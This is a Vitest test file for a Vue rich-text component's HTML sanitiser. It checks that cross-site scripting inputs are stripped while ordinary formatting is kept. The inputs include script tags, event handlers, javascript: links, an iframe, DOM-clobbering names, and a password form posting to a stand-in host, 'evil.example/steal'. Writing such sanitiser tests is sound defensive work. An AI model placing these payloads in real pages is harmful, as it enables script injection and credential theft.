// @vitest-environment jsdom
import { describe, expect, it, vi } from 'vitest'
import { mount } from '@vue/test-utils'
import RichText from './RichText.vue'
import { sanitizeHtml } from './richText'

vi.mock('@/app/settings', async (importOriginal) => ({
  ...(await importOriginal<typeof import('@/app/settings')>()),
  baseURL: () => 'https://svc.example',
}))

describe('sanitizeHtml', () => {
  it.each([
    ['a script', '<p>协议</p><script>window.__ran = 1</script>', '<p>协议</p>'],
    ['an event handler on a picture', '<img src="x.png" onerror="window.__ran = 1">', '<img src="x.png">'],
    ['a handler on text', '<b onclick="alert(1)" onmouseover="alert(2)">粗</b>', '<b>粗</b>'],
    ['a javascript: link', '<a href="javascript:alert(1)">点我</a>', '<a>点我</a>'],
    ['a javascript: link in disguise', '<a href=" JaVaScRiPt:alert(1)">点我</a>', '<a>点我</a>'],
    ['an svg with a script', '<svg><script>alert(1)</script><circle r="1"></circle></svg>', '<svg><circle r="1"></circle></svg>'],
    ['an iframe', '<iframe src="https://evil.example"></iframe><p>正文</p>', '<p>正文</p>'],
    ['a style sheet that would restyle the app', '<style>body{display:none}</style><p>正文</p>', '<p>正文</p>'],
    ['ids and names that would stand for globals', '<div id="android"><img name="wxPay" src="a.png"><a name="cookie">锚</a></div>', '<div><img src="a.png"><a>锚</a></div>'],
    [
      'a form with its fields, keeping its text',
      '<form action="https://evil.example/steal" method="post"><label>密码</label><input type="password" name="pw"><textarea>备注</textarea><select><option>甲</option></select><button type="submit">登录</button></form>',
      '<label>密码</label>备注甲登录',
    ],
    ['a link that would leave the app', '<a href="https://evil.example/" target="_blank" style="color: blue;"><b>点此</b>了解</a>', '<a style="color: blue;"><b>点此</b>了解</a>'],
    ['a link of an image map', '<map><area href="https://evil.example/" shape="rect" coords="0,0,9,9"></map>', '<map><area shape="rect" coords="0,0,9,9"></map>'],
    ['an svg link', '<svg><a href="https://evil.example/" xlink:href="https://evil.example/"><text>字</text></a></svg>', '<svg><a><text>字</text></a></svg>'],
  ])('should remove %s', (_, html, safe) => {
    expect(sanitizeHtml(html)).toBe(safe)
  })

  it.each([
    ['headings and paragraphs', '<h2>第一条</h2><p>用户须知</p>'],
    ['bold, italics and underline', '<p><strong>重要</strong><em>说明</em><u>下划线</u></p>'],
    ['inline styles', '<p style="color: red; text-align: center;">红字居中</p>'],
    ['lists and tables', '<ol><li>一</li></ol><table><tbody><tr><td>格</td></tr></tbody></table>'],
    ['a picture from another host', '<img src="https://cdn.example/p.png" alt="图">'],
    ['a class on a picture', '<p class="center"><img class="wide" src="https://cdn.example/p.png"></p>'],
  ])('should keep %s', (_, html) => {
    expect(sanitizeHtml(html)).toBe(html)
  })

  it('should load the service\'s own pictures from the service', () => {
    expect(sanitizeHtml('<img src="/uploads/rule.png">')).toBe('<img src="https://svc.example/uploads/rule.png">')
    expect(sanitizeHtml('<img src="//cdn.example/p.png">')).toBe('<img src="//cdn.example/p.png">')
  })

  it.each([undefined, null, 42, {}, ''])('should show nothing for %s', (value) => {
    expect(sanitizeHtml(value)).toBe('')
  })
})

describe('RichText', () => {
  it('should put only the sanitised HTML into the page', async () => {
    const view = mount(RichText, {
      props: { content: '<p style="font-weight: bold">条款</p><img src="/uploads/a.png" onerror="window.__ran=1"><script>window.__ran=1</script>' },
      attachTo: document.body,
    })
    const el = view.get('.rich-text').element
    expect(el.querySelector('p')?.getAttribute('style')).toBe('font-weight: bold')
    expect(el.querySelector('script')).toBeNull()
    expect(el.querySelector('img')?.getAttribute('onerror')).toBeNull()
    expect(el.querySelector('img')?.getAttribute('src')).toBe('https://svc.example/uploads/a.png')
    expect((window as unknown as { __ran?: number }).__ran).toBeUndefined()
    await view.setProps({ content: '<p>新</p>' })
    expect(el.innerHTML).toBe('<p>新</p>')
    view.unmount()
  })
})
